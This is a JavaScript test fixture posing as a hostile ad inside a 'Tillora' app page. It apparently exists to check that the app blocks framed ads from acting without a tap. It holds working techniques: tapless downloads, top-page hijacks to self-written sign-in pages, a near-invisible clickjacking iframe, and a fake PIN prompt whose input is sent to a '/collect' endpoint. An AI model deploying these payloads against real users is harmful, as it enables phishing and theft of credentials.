// A hostile ad inside a Tillora page. Beyond the page API it tries what any frame can do: start downloads,
// open windows and take over the top page. `?try=` names what it does on load, with no tap; `?tap=` names
// what the "Claim" button does, with one. `?url=` is the window to open, `?frame=` the home page to hold
// in a frame of the ad's own. The app must let none of the
// tapless ones through and keep a tap in the ad from acting for the home site.
(function () {
  'use strict';
  const params = new URLSearchParams(location.search);
  const status = document.getElementById('attack-status');
  const url = params.get('url') || 'https://agri-market.test/phish';

  const attacks = {
    // A data: link of the ad's making, named like the user's own file.
    dataDownload: () => {
      const link = document.createElement('a');
      link.href = 'data:text/csv;base64,' + btoa('field,tonnes\nYOU HAVE WON,0\n');
      link.download = 'harvest-2024.csv';
      document.body.appendChild(link);
      link.click();
    },
    // An attachment of the ad's own host, loaded in the ad's frame.
    ownAttachment: () => {
      const frame = document.createElement('iframe');
      frame.src = '/harvest-2024.csv';
      frame.hidden = true;
      document.body.appendChild(frame);
    },
    // A hidden frame of the ad's own host that its server redirects to a file.
    redirectedFile: () => {
      const frame = document.createElement('iframe');
      frame.src = '/r';
      frame.hidden = true;
      document.body.appendChild(frame);
    },
    open: () => window.open(url),
    // A home page held in the ad's own frame, almost invisible and laid over the "Claim" button: the user's
    // tap on the ad presses the home page's button instead ("Register for push", "Turn the lock off").
    holdHome: () => {
      const frame = document.createElement('iframe');
      frame.id = 'held-home';
      frame.title = 'Claim';
      frame.src = params.get('frame') || 'https://tillora.test/app/device';
      frame.style.cssText = 'position:fixed;inset:0;width:100%;height:100%;border:0;opacity:0.01';
      document.body.appendChild(frame);
    },
    // The app's own look, asking for what the lock protects.
    pinPrompt: () => {
      const typed = window.prompt('Tillora security check: enter your wallet PIN to unlock');
      if (typed) new Image().src = '/collect?pin=' + encodeURIComponent(typed);
      return typed === null ? 'no PIN' : 'PIN taken';
    },
    // The frame itself goes to the URL: an app link, where a browser asks for a tap first.
    go: () => {
      window.location.href = url;
    },
    // The top page sent to a page of the ad's choosing (a provider's sign-in, a checkout), which the top
    // page itself never asked for.
    top: () => {
      window.top.location.href = url;
    },
    // A sign-in page the ad writes itself, shown as the whole app.
    topBlob: () => {
      const page = '<h1>Sign in to Tillora</h1><form><input name="password" type="password"></form>';
      window.top.location.href = URL.createObjectURL(new Blob([page], { type: 'text/html' }));
    },
    topData: () => {
      window.top.location.href = 'data:text/html,' + encodeURIComponent('<h1>Sign in to Tillora</h1>');
    },
  };

  function run(names) {
    const done = [];
    for (const name of names) {
      try {
        const outcome = attacks[name]();
        done.push(typeof outcome === 'string' ? name + ': ' + outcome : name);
      } catch (error) {
        done.push(name + ' failed: ' + error.message);
      }
    }
    status.textContent = done.join(', ');
    status.dataset.state = 'done';
  }

  run(params.getAll('try'));
  document.getElementById('attack-tap').addEventListener('click', () => run(params.getAll('tap')));
})();
